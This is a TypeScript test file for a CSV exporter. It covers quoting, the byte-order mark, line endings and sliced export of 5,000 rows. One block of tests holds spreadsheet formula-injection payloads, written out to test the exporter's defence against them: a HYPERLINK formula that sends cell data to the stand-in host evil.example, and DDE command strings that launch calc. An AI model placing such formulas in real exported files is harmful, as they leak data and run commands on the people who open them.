import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { byteOrderMark, csvField, csvRecord, csvText } from './csv';
import { csvBytesInSlices, type Slicing } from './csvInSlices';

/** What a spreadsheet reads: the parser of a well-kept library, told nothing but the mark. */
const readBack = (text: string): string[][] => parse(text, { bom: true });

describe('one field', () => {
  it.each([
    { what: 'a plain value', value: 'MJ-INV-2025-0142', field: '"MJ-INV-2025-0142"' },
    { what: 'an empty value', value: '', field: '""' },
    { what: 'quotes, doubled', value: 'Syarikat "Maju" Jaya', field: '"Syarikat ""Maju"" Jaya"' },
    { what: 'a comma', value: '1,200.50', field: '"1,200.50"' },
    { what: 'a line break', value: 'Baris 1\nBaris 2', field: '"Baris 1\nBaris 2"' },
    { what: 'a CR LF inside', value: 'Baris 1\r\nBaris 2', field: '"Baris 1\r\nBaris 2"' },
    { what: 'a formula sign inside', value: 'A=B+C', field: '"A=B+C"' },
    { what: 'a blank before a formula sign', value: ' =1+1', field: '" =1+1"' },
    { what: 'the blank mark of the list', value: '-', field: '"-"' },
    {
      what: 'Malay and other letters',
      value: 'Bayaran Berjaya — Café Ñoño 日本',
      field: '"Bayaran Berjaya — Café Ñoño 日本"',
    },
  ])('$what', ({ value, field }) => {
    expect(csvField(value)).toBe(field);
    expect(readBack(csvRecord([value]))).toEqual([[value]]);
  });

  // A spreadsheet runs a cell that begins so; a single quote in front makes it text.
  it.each([
    { start: '=', value: '=HYPERLINK("http://evil.example/?"&A1,"Klik")' },
    { start: '+', value: '+60123456789' },
    { start: '-', value: '-2+3+cmd|" /C calc"!A0' },
    { start: '-', value: '-1,200.00' },
    { start: '@', value: '@SUM(1+1)*cmd|" /C calc"!A0' },
    { start: 'tab', value: '\t=1+1' },
    { start: 'CR', value: '\r=1+1' },
  ])('a value that begins with $start is neutralised: $value', ({ value }) => {
    expect(readBack(csvRecord([value]))).toEqual([[`'${value}`]]);
  });
});

describe('a whole file', () => {
  const head = ['ID', 'Nama', 'Invois (RM)'];

  it('begins with the byte-order mark and ends every record with CR LF, every field quoted', () => {
    const text = csvText(head, [
      ['201501012345', 'Syarikat Maju Jaya', '1,200.00'],
      ['201501012345', 'Tiada', '-'],
    ]);
    expect(text).toBe(
      `${byteOrderMark}"ID","Nama","Invois (RM)"\r\n` +
        '"201501012345","Syarikat Maju Jaya","1,200.00"\r\n' +
        '"201501012345","Tiada","-"\r\n',
    );
  });

  it('an empty list is the head alone', () => {
    expect(csvText(head, [])).toBe(`${byteOrderMark}"ID","Nama","Invois (RM)"\r\n`);
    expect(readBack(csvText(head, []))).toEqual([head]);
  });
});

describe('a long list in slices', () => {
  const rows = Array.from({ length: 5_000 }, (_, index) => [
    String(index + 1),
    index % 7 === 0 ? `Syarikat "${index}", Bhd.\nCawangan` : `Perniagaan ${index} — Café`,
    index % 11 === 0 ? `=A${index}` : `${index}.00`,
  ]);

  /** A clock that moves 1 ms each time it is read, and counts the pauses. */
  function steppingSlicing(sliceTime: number): Slicing & { pauses: number } {
    let time = 0;
    const slicing = {
      pauses: 0,
      sliceTime,
      now: () => (time += 1),
      pause: () => {
        slicing.pauses += 1;
        return Promise.resolve();
      },
    };
    return slicing;
  }

  it('5,000 rows give the same file as one go, in UTF-8, pausing between slices', async () => {
    const slicing = steppingSlicing(8);
    const bytes = await csvBytesInSlices(head(), rows, (row) => row, slicing);
    expect(bytes.subarray(0, 3)).toEqual(new Uint8Array([0xef, 0xbb, 0xbf]));
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes);
    expect(text).toBe(csvText(head(), rows));
    const read = readBack(text);
    expect(read).toHaveLength(5_001);
    expect(read[5_000]).toEqual(['5000', 'Perniagaan 4999 — Café', '4999.00']);
    expect(read[1]).toEqual(['1', 'Syarikat "0", Bhd.\nCawangan', "'=A0"]);
    // The clock moves 1 ms a read and is read after every 25 rows: slices of 200 rows, 25 of them.
    expect(slicing.pauses).toBe(24);
  });

  it('a list shorter than a slice does not pause', async () => {
    const slicing = steppingSlicing(8);
    await csvBytesInSlices(head(), rows.slice(0, 10), (row) => row, slicing);
    expect(slicing.pauses).toBe(0);
  });

  function head(): string[] {
    return ['No.', 'Nama', 'Jumlah'];
  }
});
